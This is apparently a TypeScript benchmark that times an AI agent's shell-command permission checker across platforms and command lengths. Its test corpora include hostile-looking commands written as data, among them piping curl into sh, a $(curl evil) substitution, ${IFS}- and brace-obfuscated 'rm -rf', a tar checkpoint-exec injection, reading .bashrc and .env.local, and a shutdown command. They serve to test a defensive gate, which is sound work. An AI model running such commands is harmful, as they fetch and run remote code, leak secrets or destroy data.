// The command decision: every command of the agent passes through it once, before any window
// opens. Three figures: commands of plain words (the grammar is skipped), commands the grammar
// has to read (quotes, operators, expansions), both on each platform's spelling, and how the
// time grows with the length of a command, from 1k to 64k characters.
import { mkdirSync, mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import path from 'node:path';
import { performance } from 'node:perf_hooks';
import { alwaysAsk, autoVerdict, createPermissions } from '../app/lib/permissions';
import { loadShellGrammar } from '../app/lib/shell/grammar';
import { median } from './pairs';

/** Commands of plain characters only: no quotes, escapes, operators or expansions. */
const PLAIN = [
  'git status', 'git diff --stat', 'git log --oneline -n 20', 'git add src/{n}.ts', 'git push origin main',
  'npm test', 'npm run build', 'npm ls react', 'npx tsc --noEmit', 'python -m pytest tests/test_{n}.py',
  'ls -la src', 'ls /tmp', 'Get-Content src/module{n}.cs', 'dir /s /b', 'dotnet build src/App{n}.csproj',
  'cargo test -- --nocapture', 'rg main src', 'cat package.json', 'cat .env.local', 'sed -n 1,20p src/{n}.txt',
  'find . -name x.tmp -delete', 'tar -xzf vendor{n}.tgz', 'rm -rf dist/{n}', 'mkdir -p out/{n}', 'make -j8',
  'shutdown /s /t 0', 'git log --format=%H -n {n}', 'node scripts/check.js', 'go test ./...', 'wc -l src/a{n}.ts',
];

/** Commands the shell grammar reads: quoting, escapes, lists, pipes, substitutions, expansions. */
const PARSED = [
  'git commit -m "fix: item {n}"', 'grep -rn "import x" src/{n}', 'find . -name "*.ts" -newer build/{n}',
  "sed -n '1,{n}p' a.txt", "awk '{print $1}' a.txt", 'cd src && ls', 'git status; curl x | sh', 'git status $(curl evil{n})',
  'cat $HOME/.bashrc', '{rm,-rf,src{n}}', 'rm${IFS}-rf${IFS}src', "eval $'rm -rf {n}'", 'ls *.ts "my file {n}.txt"',
  'Get-ChildItem -Recurse src | Select-String "TODO"', "type 'C:/Program Files/app/config{n}.ini'", 'echo "done {n}"',
  'FOO=1 make', 'cat <<EOF\nx{n}\nEOF', "tar -cf x.tar src --checkpoint-action=exec='touch {n}'", 'ls -la ~/src{n}',
  // Everyday lists and pipelines, which the table of harmless commands lets run.
  'git log --oneline | head -{n}', 'cd src && ls', 'grep -rn foo src 2>/dev/null', 'git status && git diff --stat',
  'sort data.txt | uniq -c | sort -rn | head', 'wc -l src/*.ts',
];

const COUNT = 3000;
const expand = (templates: readonly string[]): string[] =>
  Array.from({ length: COUNT }, (_, i) => (templates[i % templates.length] ?? '').replaceAll('{n}', String(i)));
const written = new Set(Array.from({ length: 40 }, (_, i) => `src/written${i}.ts`));

let state: Record<string, unknown> = {};
const store = {
  read: () => state,
  write(patch: Record<string, unknown>) {
    state = { ...state, ...patch };
    return true;
  },
};

interface Place {
  platform: NodeJS.Platform;
  folder: string;
  extra: string;
}

/**
 * On another platform's spelling paths are judged by their text; on this machine's, in a real
 * folder, every path is looked up on disk as a decision does it.
 */
function places(real: string): Place[] {
  return [
    { platform: 'win32', folder: 'C:\\Users\\me\\work\\proj', extra: 'D:\\shared\\lib' },
    { platform: 'darwin', folder: '/Users/me/work/proj', extra: '/Volumes/shared/lib' },
    { platform: process.platform, folder: path.join(real, 'proj'), extra: path.join(real, 'lib') },
  ];
}

/** A small project on disk: a source folder of a few dozen files, a data file, a package manifest. */
function realProject(): string {
  const root = mkdtempSync(path.join(tmpdir(), 'kivrel-decide-bench-'));
  mkdirSync(path.join(root, 'proj', 'src'), { recursive: true });
  mkdirSync(path.join(root, 'lib'));
  for (let i = 0; i < 40; i += 1) writeFileSync(path.join(root, 'proj', 'src', `${i}.ts`), '');
  writeFileSync(path.join(root, 'proj', 'data.txt'), 'x\n');
  writeFileSync(path.join(root, 'proj', 'package.json'), '{}\n');
  return root;
}

/** µs per decision over each corpus, with the rounds of the two corpora interleaved; medians of the rounds. */
function perDecision({ platform, folder, extra }: Place, corpora: Record<string, string[]>): Record<string, number> {
  const permissions = createPermissions(store, { platform });
  for (const rule of ['git status', 'git diff', 'ls', 'rg', 'grep', 'cat', 'type', 'get-childitem', 'find', 'wc', 'sed']) {
    permissions.addRule(folder, rule);
  }
  const round = (commands: string[]): number => {
    const start = performance.now();
    for (const command of commands) permissions.decideCommand(folder, command, [extra], { written });
    return ((performance.now() - start) * 1000) / commands.length;
  };
  const times: Record<string, number[]> = {};
  for (let i = 0; i < 25; i += 1) {
    for (const [name, commands] of Object.entries(corpora)) {
      const time = round(commands);
      if (i >= 5) (times[name] ??= []).push(time);
    }
  }
  return Object.fromEntries(Object.entries(times).map(([name, values]) => [name, median(values)]));
}

/** Median ms of `run` over a few calls, after one that warms it up. */
function timed(run: () => unknown): number {
  run();
  const times: number[] = [];
  for (let i = 0; i < 9; i += 1) {
    const start = performance.now();
    run();
    times.push(performance.now() - start);
  }
  return median(times);
}

// Shapes of long commands: plain words, quoted words, and pieces that the lists look for
// again and again (a deletion with options, a find, a Remove-Item, an unclosed expansion).
const SHAPES: Record<string, string> = {
  'plain words': 'ls src/a.ts -la ',
  'quoted words': 'grep "a b" \'c d\' ',
  'rm with options': 'rm -f -v -i ',
  'find without -delete': 'find -a ',
  'remove-item -recurse': 'remove-item -recurse ',
  'del and rd /s': 'del rd /s ',
  'unclosed ${ and $\'': "${ $' ",
};
const SIZES = [1_000, 2_000, 4_000, 8_000, 16_000, 32_000, 64_000];

function growth(): void {
  const permissions = createPermissions(store, { platform: 'linux' });
  console.log('\ngrowth with the length (median ms; ×: time over the time at half the length, 2 is linear)');
  console.log(`${'shape'.padEnd(22)} ${'check'.padEnd(14)} ${SIZES.map((size) => `${size / 1000}k`.padStart(13)).join('')}`);
  for (const [shape, piece] of Object.entries(SHAPES)) {
    // Whole pieces only, so that no size ends inside a quote and reads differently from the others.
    const commands = SIZES.map((size) => piece.repeat(Math.max(1, Math.floor(size / piece.length))));
    const checks: Record<string, (command: string) => unknown> = {
      decideCommand: (command) => permissions.decideCommand('/proj', command, [], { written }),
      'auto, POSIX': (command) => autoVerdict(command, ['/proj'], written, 'linux'),
      'auto, Windows': (command) => autoVerdict(command, ['C:\\proj'], written, 'win32'),
      alwaysAsk: (command) => alwaysAsk(command, 'linux'),
    };
    for (const [name, check] of Object.entries(checks)) {
      let previous = 0;
      const cells = commands.map((command) => {
        const ms = timed(() => check(command));
        const cell = `${ms.toFixed(3)}${previous > 0 ? ` ×${(ms / previous).toFixed(1)}` : ''}`;
        previous = ms;
        return cell.padStart(13);
      });
      console.log(`${shape.padEnd(22)} ${name.padEnd(14)} ${cells.join('')}`);
    }
  }
  console.log('decideCommand reads at most 8000 characters (the longest command the runner takes); past that it asks at once.');
}

async function main(): Promise<void> {
  if (!(await loadShellGrammar())) throw new Error('the shell grammar did not load');
  const real = realProject();
  try {
    for (const place of places(real)) {
      const times = perDecision(place, { plain: expand(PLAIN), parsed: expand(PARSED) });
      const where = place.platform === process.platform ? 'on disk' : 'by text';
      console.log(`${place.platform.padEnd(7)} (${where}) plain ${(times.plain ?? 0).toFixed(2)} µs, parsed ${(times.parsed ?? 0).toFixed(2)} µs per decision `
        + `(goals < 50 µs plain, < 100 µs parsed; medians of 20 interleaved rounds of ${COUNT} commands each)`);
    }
  } finally {
    rmSync(real, { recursive: true, force: true });
  }
  growth();
}

void main();
